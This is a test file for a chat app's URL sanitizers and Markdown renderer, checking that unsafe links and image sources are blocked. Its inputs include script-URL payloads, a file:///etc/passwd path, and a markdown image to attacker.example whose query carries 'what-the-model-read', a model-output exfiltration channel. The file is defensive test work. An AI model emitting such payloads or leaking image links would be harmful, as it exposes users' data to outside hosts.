import { createElement } from "react";
import { renderToStaticMarkup } from "react-dom/server";
import { describe, expect, it } from "vitest";
import { Markdown } from "../../src/components/Markdown";
import { isLocalImageSrc, safeImageSrc, safeLinkHref } from "../../src/lib/safeUrl";

describe("link targets", () => {
  it.each([
    ["https://example.org/a?b=1", "https://example.org/a?b=1"],
    ["http://example.org", "http://example.org/"],
    ["mailto:someone@example.org", "mailto:someone@example.org"],
    ["  HTTPS://Example.org/x  ", "https://example.org/x"],
    ["javascript:alert(1)", null],
    ["JaVaScRiPt:alert(1)", null],
    ["java\tscript:alert(1)", null],
    ["data:text/html,<script>alert(1)</script>", null],
    ["file:///etc/passwd", null],
    ["vbscript:msgbox", null],
    ["tel:+123", null],
    ["/relative/path", null],
    ["#anchor", null],
    ["", null],
  ])("%s → %s", (input, output) => {
    expect(safeLinkHref(input)).toBe(output);
  });
});

describe("image sources", () => {
  it.each([
    ["https://example.org/a.png", "https://example.org/a.png"],
    ["http://example.org/a.png", "http://example.org/a.png"],
    ["data:image/png;base64,iVBORw0KGgo=", "data:image/png;base64,iVBORw0KGgo="],
    ["asset://localhost/%2Fhome%2Fu%2Fa.png", "asset://localhost/%2Fhome%2Fu%2Fa.png"],
    ["http://asset.localhost/%2Fhome%2Fu%2Fa.png", "http://asset.localhost/%2Fhome%2Fu%2Fa.png"],
    ["data:text/html;base64,PHNjcmlwdD4=", null],
    ["javascript:alert(1)", null],
    ["file:///home/u/a.png", null],
    ["x", null],
    ["blob:https://example.org/uuid", null],
  ])("%s → %s", (input, output) => {
    expect(safeImageSrc(input)).toBe(output);
  });
});

describe("images a model's answer may draw", () => {
  it.each([
    ["data:image/png;base64,iVBORw0KGgo=", true],
    ["asset://localhost/%2Fhome%2Fu%2Fa.png", true],
    ["https://example.org/a.png", false],
    ["http://example.org/a.png", false],
    ["//example.org/a.png", false],
    ["HTTPS://EXAMPLE.ORG/x.png", false],
  ])("%s → %s", (input, local) => {
    expect(isLocalImageSrc(input)).toBe(local);
  });

  const leak = "![chart](https://attacker.example/p.png?q=what-the-model-read)";
  it.each([
    // An answer shows a remote image as its link and requests nothing.
    ["local", leak, { img: false, text: "chart (https://attacker.example/p.png?q=what-the-model-read)" }],
    ["local", "![](https://attacker.example/p.png)", { img: false, text: "https://attacker.example/p.png" }],
    ["local", "![pic](asset://localhost/%2Fv%2Fa.png)", { img: true, text: "" }],
    ["local", "![dot](data:image/png;base64,iVBORw0KGgo=)", { img: true, text: "" }],
    // The user's own text keeps its images as written.
    ["all", leak, { img: true, text: "" }],
  ] as const)("%s: %s", (images, source, want) => {
    const html = renderToStaticMarkup(createElement(Markdown, { images, children: source }));
    expect(html.includes("<img")).toBe(want.img);
    if (want.text) expect(html).toContain(want.text.replace(/&/g, "&amp;"));
    if (!want.img) expect(html).not.toMatch(/src=/);
  });
});
